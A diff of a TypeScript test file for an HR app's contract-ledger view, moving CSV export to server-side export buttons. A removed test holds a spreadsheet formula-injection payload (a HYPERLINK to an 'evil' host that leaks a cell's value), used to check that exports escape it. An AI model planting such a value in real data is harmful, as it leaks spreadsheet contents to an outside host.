@@ -11,8 +11,9 @@ import { download } from "../core/util.js";
 import { applyBootstrap } from "../core/state.js";
 import { overlayStack } from "../core/ui.js";
 import type { ViewContext } from "../shell/view-contract.js";
-import { exportCSV, invalidate, leftText, load, render, renewModal, SEARCH_PAUSE_MS } from "./contract.js";
+import { exportParams, invalidate, leftText, load, render, renewModal, SEARCH_PAUSE_MS } from "./contract.js";
 import { renewalDefaults } from "./contract/dates.js";
+import { exportButtonsHTML, wireExportButtons } from "../core/export-buttons.js";
 import { filters, ledger } from "./contract/ledger.js";
 import type { ContractAlert, ContractRecord } from "./contract/types.js";
 
@@ -162,25 +163,37 @@ describe("the ledger", () => {
     expect(ledger.pageRows.map((r) => r.id)).toEqual(["c41", "c42", "c43", "c44", "c45"]);
   });
 
-  it("exports the current page only", async () => {
-    contracts = Array.from({ length: 25 }, (_, i) => contract(i + 1));
-    await load();
-    exportCSV();
-    const [name, csv] = vi.mocked(download).mock.calls.at(-1)!;
-    expect(name).toBe(`合同台账-${TODAY}.csv`);
-    const lines = String(csv).replace(/^\uFEFF/, "").split("\r\n");
-    expect(lines[0]).toBe("员工,工号,部门,合同编号,类型,开始日期,结束日期,状态,剩余天数");
-    expect(lines[1]).toBe("张三,QH1,财务部,HT20260001,劳动合同,2024-01-01,2027-12-31,履行中,380");
-    expect(lines).toHaveLength(21);
-    expect(text(document.querySelector(".toast.ok"))).toBe("已导出当前列表");
+  it("asks the server for every contract under the ledger's filters and saves its file", async () => {
+    Object.assign(filters, { q: " 张三 ", status: "履行中", type: "劳动合同", page: 2 });
+    const paths: string[] = [];
+    vi.stubGlobal(
+      "fetch",
+      vi.fn(async (path: string) => {
+        paths.push(path);
+        return new Response(new Blob(["csv"], { type: "text/csv; charset=utf-8" }), { status: 200, headers: { "Content-Disposition": `attachment; filename="contracts.csv"; filename*=UTF-8''${encodeURIComponent("合同台账-2026-12-16.csv")}` } });
+      }),
+    );
+    const actions = document.createElement("div");
+    actions.innerHTML = String(exportButtonsHTML("ct-export"));
+    wireExportButtons(actions, "contracts", exportParams);
+    actions.querySelector<HTMLButtonElement>("#ct-export")!.click();
+    await settle();
+    expect(paths).toEqual([`/api/export/contracts?q=${encodeURIComponent("张三")}&status=${encodeURIComponent("履行中")}&type=${encodeURIComponent("劳动合同")}&sort=endDate&order=asc&format=csv`]);
+    const [name, blob] = vi.mocked(download).mock.calls.at(-1)!;
+    expect(name).toBe("合同台账-2026-12-16.csv");
+    expect(await (blob as Blob).text()).toBe("csv");
   });
 
-  it("writes a contract number that a spreadsheet would run as a formula as text", async () => {
-    contracts = [contract(1, { no: '=HYPERLINK("http://evil/?"&A1,"x")' })];
-    await load();
-    exportCSV();
-    const [, csv] = vi.mocked(download).mock.calls.at(-1)!;
-    expect(String(csv).split("\r\n")[1]).toBe(`张三,QH1,财务部,"'=HYPERLINK(""http://evil/?""&A1,""x"")",劳动合同,2024-01-01,2027-12-31,履行中,380`);
+  it("shows the server's refusal of an export", async () => {
+    vi.stubGlobal("fetch", vi.fn(async () => new Response(JSON.stringify({ error: "没有权限执行此操作" }), { status: 403 })));
+    const actions = document.createElement("div");
+    actions.innerHTML = String(exportButtonsHTML("ct-export"));
+    wireExportButtons(actions, "contracts", exportParams);
+    const calls = vi.mocked(download).mock.calls.length;
+    actions.querySelector<HTMLButtonElement>("#ct-export-xlsx")!.click();
+    await settle();
+    expect(vi.mocked(download).mock.calls.length).toBe(calls);
+    expect(text(document.querySelector(".toast.err"))).toBe("没有权限执行此操作");
   });
 });
 
@@ -199,7 +212,7 @@ describe("render", () => {
     expect(Array.from(ledgerCard().querySelectorAll("tbody .badge")).map((b) => [text(b), b.className])).toEqual([
       ["履行中", "badge ok"], ["履行中", "badge ok"], ["已续签", "badge"], ["履行中", "badge ok"],
     ]);
-    expect(text(ctx.actions)).toBe("导出新增合同");
+    expect(text(ctx.actions)).toBe("导出 Excel导出 CSV新增合同");
   });
 
   it("leaves the warning card out when there is nothing to warn about", async () => {
@@ -260,7 +273,7 @@ describe("render", () => {
   it("offers no write controls without employee write", async () => {
     boot(["employee:read"]);
     await render(root, ctx);
-    expect(text(ctx.actions)).toBe("导出");
+    expect(text(ctx.actions)).toBe("导出 Excel导出 CSV");
     expect(root.querySelectorAll("[data-act]")).toHaveLength(0);
   });
 });
